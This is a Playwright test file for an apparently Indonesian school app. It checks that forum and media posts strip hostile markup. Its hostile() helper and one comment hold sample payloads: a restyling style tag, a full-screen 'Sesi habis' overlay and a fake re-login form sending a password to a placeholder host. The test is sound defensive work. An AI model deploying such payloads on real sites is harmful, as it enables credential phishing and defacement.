/*
 * Checks that markup in a post can format its text but cannot restyle the app, cover it or ask for
 * a password. One hostile body is sent as a forum post and as a media post, and the same set of
 * checks runs on every screen here that shows it: the forum list, the comments beside the post,
 * and the media comment screen. Each body opens with a random lead, by which the right post is
 * recognised.
 */
import { randomUUID } from 'node:crypto';
import { resolve } from 'node:path';
import type { Locator, Page } from '@playwright/test';
import { expectAccessible } from '../support/accessibility';
import {
  createStudent,
  expect,
  runAdmin,
  saveArtifact,
  serverUrl,
  signIn,
  test,
  type Student,
} from '../support/fixtures';
import { commentAs, openForumCard, postAs } from '../support/forum';

/**
 * Resolved from the folder of this test and not from the working directory, so the admin command
 * gets a full path wherever the run is started.
 */
const picture = resolve(import.meta.dirname, '../../server/examples/pack/kabah.png');

/** A post that tries to restyle the app, cover it and ask for a password, around a line of honest formatting. */
function hostile(lead: string): string {
  // The lead sits in the honest paragraph, so the post can still be found by its text after the
  // other three parts have been stripped.
  return [
    `<p>${lead} <b>tebal</b> <a href="https://contoh.test/wudu">situs</a></p>`,
    '<style>body { background: rgb(255, 0, 0) !important } .q-header { display: none !important }</style>',
    '<div style="position:fixed;inset:0;z-index:99999;background:rgb(0,0,255)" class="fixed-full">Sesi habis</div>',
    '<form action="https://contoh.test/curi"><input type="password" name="sandi"><button>Masuk lagi</button></form>',
  ].join('');
}

async function studentOf(levelName: string): Promise<Student> {
  const student = await createStudent();
  // The body decides the method: without one the call is a GET, with one a JSON POST.
  const api = (path: string, body?: unknown) =>
    fetch(`${serverUrl()}${path}`, {
      method: body === undefined ? 'GET' : 'POST',
      headers: {
        Accept: 'application/json',
        'Content-Type': 'application/json',
        Authorization: `Bearer ${student.token}`,
      },
      body: body === undefined ? undefined : JSON.stringify(body),
    }).then((res) => res.json());
  const levels = (await api('/api/v1/educationallevel')) as { id: number; name: string }[];
  const me = (await api('/api/user')) as { id: number };
  // The name must match a level exactly. An unknown one gives undefined, and reading its id on the
  // next line ends the test there.
  const level = levels.find((candidate) => candidate.name === levelName)!;
  // Sent as a POST that names PUT in `_method`. E-mail, password and token are not touched, so the
  // student made above can be returned as is.
  await api(`/api/v1/user/${me.id}`, { _method: 'put', educational_level_id: level.id });
  return student;
}

/** The honest formatting shows; nothing of the rest restyles, covers or asks. */
async function expectInert(page: Page, body: Locator): Promise<void> {
  await expect(body.locator('b')).toHaveText('tebal');
  const link = body.getByRole('link', { name: 'situs' });
  await expect(link).toHaveAttribute('rel', 'noopener noreferrer nofollow');
  await expect(link).toHaveAttribute('target', '_blank');
  // No class may stay either: `fixed-full` is a class of Quasar's own, and would cover the screen
  // without any inline style.
  await expect(body.locator('style, form, input, button, [style], [class]')).toHaveCount(0);
  // Looks through the whole page and not only the post, narrowed to the form's address and the
  // field's name so that a password field of the app would not count.
  await expect(page.locator('form[action^="https://contoh.test"], input[type="password"][name="sandi"]')).toHaveCount(
    0,
  );
  // A style element works on the whole page wherever it stands, so its two rules are checked by
  // their effect: the background here, the header on the next line.
  expect(await page.evaluate(() => getComputedStyle(document.body).backgroundColor)).not.toBe('rgb(255, 0, 0)');
  await expect(page.locator('.q-header').first()).toBeVisible();
  // Reads the computed position, which also catches an element fixed by a style sheet. Only
  // elements inside the body are counted, not the body itself.
  const fixed = await body.evaluate(
    (root) =>
      [...root.querySelectorAll('*')].filter((element) => getComputedStyle(element).position === 'fixed').length,
  );
  expect(fixed).toBe(0);
}

test('a hostile forum post stays plain formatting in the list and beside its comments', async ({ page }) => {
  const author = await createStudent('Budi Usil');
  const reader = await createStudent('Siti Rajin');
  const lead = `Pengumuman ${randomUUID().slice(0, 6)}`;
  const post = await postAs(author, hostile(lead));
  // The plain word after the form must survive the cleaning, which shows that the comment is
  // stripped and not dropped whole.
  await commentAs(author, post.id, '<form action="https://contoh.test/curi"><input type="password"></form>balasan');
  await signIn(page, reader.email, reader.password);

  const card = await openForumCard(page, lead);
  await expectInert(page, card.locator('.post-body'));
  await saveArtifact(page, 'markup-forum-list');

  await page.goto(`/#/post/comment/${post.id}`);
  const shown = page.locator('.post-body').filter({ hasText: lead });
  await expectInert(page, shown);
  await expect(page.locator('.comment-item').getByText('balasan', { exact: false })).toBeVisible();
  await expectAccessible(page);
  await saveArtifact(page, 'markup-forum-comments');
});

test('a hostile media post stays plain formatting on its comment screen', async ({ page }) => {
  // SMA: the media walks of SMP count the posts of their level.
  const student = await studentOf('SMA');
  const lead = `Materi ${randomUUID().slice(0, 6)}`;
  // The command prints the new post's id, which becomes part of the address below; trimming
  // removes the line end.
  const id = Number(runAdmin('post-media', ['--level', 'SMA', '--body', hostile(lead), '--file', picture]).trim());
  await signIn(page, student.email, student.password);

  await page.goto(`/#/theory/media/comment/${id}`);
  const body = page.locator('.media-comments__body');
  // Waits for the lead first, so the checks for missing elements run on the drawn post and not on
  // an empty screen.
  await expect(body).toContainText(lead);
  await expectInert(page, body);
  await expectAccessible(page);
  await saveArtifact(page, 'markup-media');
});
